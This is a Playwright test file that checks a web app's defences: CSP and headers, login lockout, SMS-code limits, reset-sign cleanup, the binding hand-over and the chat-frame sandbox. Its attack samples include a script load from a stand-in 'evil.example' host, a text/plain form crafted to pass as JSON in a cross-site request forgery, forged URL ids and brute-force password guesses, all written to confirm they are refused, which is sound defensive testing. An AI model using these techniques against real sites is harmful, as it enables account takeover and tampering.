// What keeps the demo from being the way in: the served app's headers and policy, the refusals of guessing,
// the reset sign's short life, the binding page's hand-over and the chat frame's sandbox.
import { test, expect, openBindingAfterOutsideLogin } from './fixtures'
import { ACCOUNT_LOGIN, askRecoveryCode, bindPhone, stored, storeLogin } from './steps'

const PHONE_LOGIN = '/#/pages_sub/personal/personal/login/loginByPhone/loginByPhone'
const RESET_PAGE = '/#/pages_sub/personal/personal/resetPwd/resetPwd'

/**
 * Posts from the test's own request context, without the page's scripts, and returns the parsed
 * body. Callers that check the outcome read the `code` field in that body, not the HTTP status.
 */
const json = (request: { post: (u: string, o: object) => Promise<{ json(): Promise<any> }> }, path: string, data: object) =>
  request.post(path, { data }).then((r) => r.json())

test('the served app carries its policy and headers', async ({ page }) => {
  const res = await page.goto('/')
  const headers = res!.headers()
  expect(headers['x-frame-options']).toBe('DENY')
  // `frame-ancestors` has to come as a response header because browsers ignore it in a `meta`
  // element. The other directives are read from the page's `meta` policy below.
  expect(headers['content-security-policy']).toBe("frame-ancestors 'none'")
  expect(headers['x-content-type-options']).toBe('nosniff')
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin')
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  expect(policy).toContain("connect-src 'self'")
  expect(policy).toContain("frame-src 'self'")
  expect(policy).toContain("object-src 'none'")
})

test('a script from another origin is refused in the browser', async ({ page }) => {
  // The handler below would both set this flag and serve a script that sets `window.__evil`, so
  // the test can tell a request that went out from a script that ran.
  let fetched = false
  await page.route('https://cdn.evil.example/**', (route) => {
    fetched = true
    return route.fulfill({ contentType: 'text/javascript', body: 'window.__evil = 1' })
  })
  await page.goto('/')
  await expect(page.locator('#app')).toBeAttached()
  // The listener is in place before the script element is added, so the event cannot be missed. If
  // the policy let the script through, the promise would never settle and the test would time out.
  const violated = await page.evaluate(() => new Promise<string>((done) => {
    document.addEventListener('securitypolicyviolation', (e) => done(e.effectiveDirective), { once: true })
    const s = document.createElement('script')
    s.src = 'https://cdn.evil.example/steal.js'
    document.head.append(s)
  }))
  // The policy names `script-src`, but the browser reports the more specific directive that falls
  // back to it for script elements.
  expect(violated).toBe('script-src-elem')
  expect(await page.evaluate(() => (window as unknown as { __evil?: number }).__evil)).toBeUndefined()
  // The policy stops the script before any request is made, so the route handler must not have
  // run.
  expect(fetched).toBe(false)
})

test('an account locked after wrong passwords: the app shows the service message', async ({ page, request }) => {
  // Five wrong passwords, `guess0` to `guess4`, go straight to the service. The attempt made
  // through the page is the sixth and meets the lock.
  for (let i = 0; i < 5; i++) await json(request, '/v1/login', { username: 'maker', password: `guess${i}` })
  await page.goto(ACCOUNT_LOGIN)
  await page.getByPlaceholder('请输入用户名').fill('maker')
  await page.getByPlaceholder('请输入密码').fill('kf123456')
  await page.getByRole('button', { name: '确认登录' }).click()
  await expect(page.getByRole('dialog').getByText('密码输入错误5次，帐户锁定10分钟')).toBeVisible()
  expect(await stored(page, 'token')).toBeNull()
})

test('a code sent less than a minute ago: the app shows the service message', async ({ page, request }) => {
  const phone = '13800000004'
  // This direct call uses up the first send for the number, so the page's own request for the same
  // number comes too soon.
  expect((await json(request, '/v1/captchaPhone', { phoneNumber: phone, code: '', uuid: '' })).code).toBe(200)
  await page.goto(PHONE_LOGIN)
  await page.getByPlaceholder('请输入手机号').fill(phone)
  await page.locator('.code-btn').click()
  // The remaining seconds depend on how long the page took to load, so the pattern accepts any
  // number but fixes the rest of the text.
  await expect(page.getByRole('dialog').getByText(/^验证码发送过于频繁，请\d+秒后再试$/)).toBeVisible()
})

test('an SMS code is spent after 5 wrong tries: the app shows the service message, then the code is gone', async ({ page, fake, request }) => {
  const phone = '13800000004'
  await page.goto(PHONE_LOGIN)
  await page.getByPlaceholder('请输入手机号').fill(phone)
  await page.locator('.code-btn').click()
  // The countdown shows that the send went through; only then is the code read from the fake.
  await expect(page.locator('.code-btn')).toHaveText(/\d+秒重新获取/)
  const code = (await fake.sms(phone))!
  // A fixed wrong code could happen to equal the real one, so a second value is used in that case.
  const wrong = code === '000000' ? '111111' : '000000'
  // Four wrong tries go directly to the service, and the page makes the fifth, which is the one
  // that brings up the message.
  for (let i = 0; i < 4; i++) await json(request, '/v1/phonelogin', { phoneNumber: phone, verityCode: wrong, code: '', uuid: '' })
  await page.getByPlaceholder('请输入手机验证码').fill(wrong)
  await page.getByRole('button', { name: '立即登录' }).click()
  // The dialog that says so: a loading toast fading out is a dialog too.
  const dialog = page.getByRole('dialog').filter({ hasText: '验证码错误次数过多，请重新获取' })
  await expect(dialog).toBeVisible()
  await dialog.getByRole('button').click()
  await expect(dialog).toBeHidden()
  // This is the code that was really sent. It is refused now because the wrong tries have used it
  // up.
  await page.getByPlaceholder('请输入手机验证码').fill(code)
  await page.getByRole('button', { name: '立即登录' }).click()
  await expect(page.getByRole('dialog').getByText('验证码已失效')).toBeVisible()
  expect(await stored(page, 'token')).toBeNull()
})

test('a recovery left without a reset leaves no working sign', async ({ page, fake }) => {
  const phone = '13800000003'
  const popup = await askRecoveryCode(page, phone)
  await popup.getByPlaceholder('请输入验证码').fill((await fake.sms(phone))!)
  await popup.getByRole('button', { name: '确定' }).click()
  await expect(page).toHaveURL(/resetPwd/)
  // The sign must exist at this point, otherwise finding it absent later would prove nothing. The
  // key is spelled this way in storage and has to be matched exactly.
  expect(await stored(page, 'fotgetPwdSign')).toBeTruthy()

  // Left by the back arrow.
  await page.getByRole('button', { name: '返回' }).click()
  await expect(page).toHaveURL(/loginByAccount/)
  expect(await stored(page, 'fotgetPwdSign')).toBeNull()
  expect(await stored(page, 'forgetPwdPhoneNumber')).toBeNull()

  // Reopened later by its address, it has nothing to reset with.
  await page.goto(RESET_PAGE)
  // The form can still be filled in; it is the submit that must stop for lack of a sign.
  await page.getByPlaceholder('输入新密码').fill('taken123')
  await page.getByPlaceholder('确认新密码').fill('taken123')
  await page.getByRole('button', { name: '确认' }).click()
  await expect(page.getByText('sign值不存在')).toBeVisible()
  // The log shows that the app stopped by itself: no reset request reached the service.
  expect((await fake.log()).some((e) => e.path === '/v1/forgetPwd/reset')).toBe(false)
})

test('the binding page opened by a link without the in-app hand-over shows the login and binds nothing', async ({ page, fake }) => {
  // The address carries both a sign and a union id, yet neither may be used, because they did not
  // arrive through the in-app hand-over.
  await page.goto('/#/pages_sub/personal/personal/login/loginByDouyin/binding/binding?sign=dy-sign-demo&unionId=dy-attacker')
  await expect(page).toHaveURL(/loginByAccount/)
  await expect(page.getByPlaceholder('请输入用户名')).toBeVisible()
  // The check covers the whole `/v1/auth/` prefix, so any call under it would fail the test, not
  // just the binding request.
  expect((await fake.log()).some((e) => e.path.startsWith('/v1/auth/'))).toBe(false)
})

test('the binding page opened after an outside login takes its ids from the hand-over only', async ({ page, fake }) => {
  const phone = '13800000003'
  await openBindingAfterOutsideLogin(page, { unionId: 'dy-app-login' })
  await expect(page.getByPlaceholder('请输入待绑定的手机号')).toBeVisible()
  await bindPhone(page, fake, phone)
  await expect(page).toHaveURL(/loginByAccount/)
  const binding = (await fake.log()).find((e) => e.path === '/v1/auth/dy/binding')
  // The id sent to the service must be the one given to the hand-over helper above.
  expect(binding?.body.unionId).toBe('dy-app-login')
  // The hand-over was taken: the address alone opens the login again.
  await page.goto('/#/pages_sub/personal/personal/login/loginByDouyin/binding/binding')
  await expect(page).toHaveURL(/loginByAccount/)
})

test('the chat frame cannot read the app\'s storage', async ({ page, fake }) => {
  await page.goto('/')
  await storeLogin(page, fake, 'customer', { inPage: true })
  await page.goto('/#/modules/im/chat?user_id=im_userid.1')
  const frame = page.locator('iframe[title="聊天"]')
  await expect(frame).toBeVisible()
  // Without `allow-same-origin` a sandboxed frame gets an opaque origin, even though it is served
  // from the app's own host. The two `blocked` results below rest on this.
  expect(await frame.getAttribute('sandbox')).not.toContain('allow-same-origin')
  expect(await frame.getAttribute('allow')).not.toMatch(/camera|microphone/)
  await expect(page.frameLocator('iframe[title="聊天"]').getByText('user_id: im_userid.1')).toBeVisible()
  // Code can only be evaluated in a frame object, not in a frame locator. The text awaited above
  // shows that the chat page has loaded by now.
  const chat = page.frames().find((f) => f.url().includes('/chat-web/'))!
  const reach = await chat.evaluate(() => {
    // Turns a thrown access error into `blocked`. A successful read becomes a string instead, and
    // even a missing token would read `null`, so the two cases cannot be confused.
    const tryIt = (f: () => unknown) => { try { return String(f()) } catch { return 'blocked' } }
    return { storage: tryIt(() => localStorage.getItem('kf:token')), parent: tryIt(() => window.parent.document.title) }
  })
  expect(reach).toEqual({ storage: 'blocked', parent: 'blocked' })
})

// The form sends its one field as `name=value` in plain text. The equals sign falls inside the `x`
// string, so the body is valid JSON: `{"path":"/v1/getInfo","code":500,"x":"="}`. The fetch goes
// first, and the form is submitted once it settles, because submitting leaves the page.
test('a page on another site cannot reach the controls; an address typed by the user can read them', async ({ page, fake, request }) => {
  // A simple cross-site POST (a form with a text body) and a no-cors fetch, as any web page can send them.
  await page.route('http://evil.example/', (route) => route.fulfill({
    contentType: 'text/html',
    body: `<form id="f" method="POST" enctype="text/plain" action="${fake.url}/__admin/fault">
      <input name='{"path":"/v1/getInfo","code":500,"x":"' value='"}'></form>
      <script>
        fetch('${fake.url}/__admin/fault', { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: '{"path":"/v1/login","drop":true}' })
          .finally(() => document.getElementById('f').submit())
      </script>`,
  }))
  await page.goto('http://evil.example/')
  // The submitted form navigates the page to the reply, so the refusal can be read there. The
  // fetch's own reply is opaque to the page.
  await expect(page.getByText('the controls answer no other origin')).toBeVisible()
  // An empty fault list shows that neither the fetch nor the form took effect.
  expect(await (await request.get('/__admin/faults')).json()).toEqual({ code: 200, data: [] })

  // A code has to be sent first so that the page opened next has something to show.
  await json(request, '/v1/captchaPhone', { phoneNumber: '13800000004', code: '', uuid: '' })
  await page.goto('/__admin/sms?phone=13800000004')
  await expect(page.getByText(`"code":"${await fake.sms('13800000004')}"`)).toBeVisible()
})
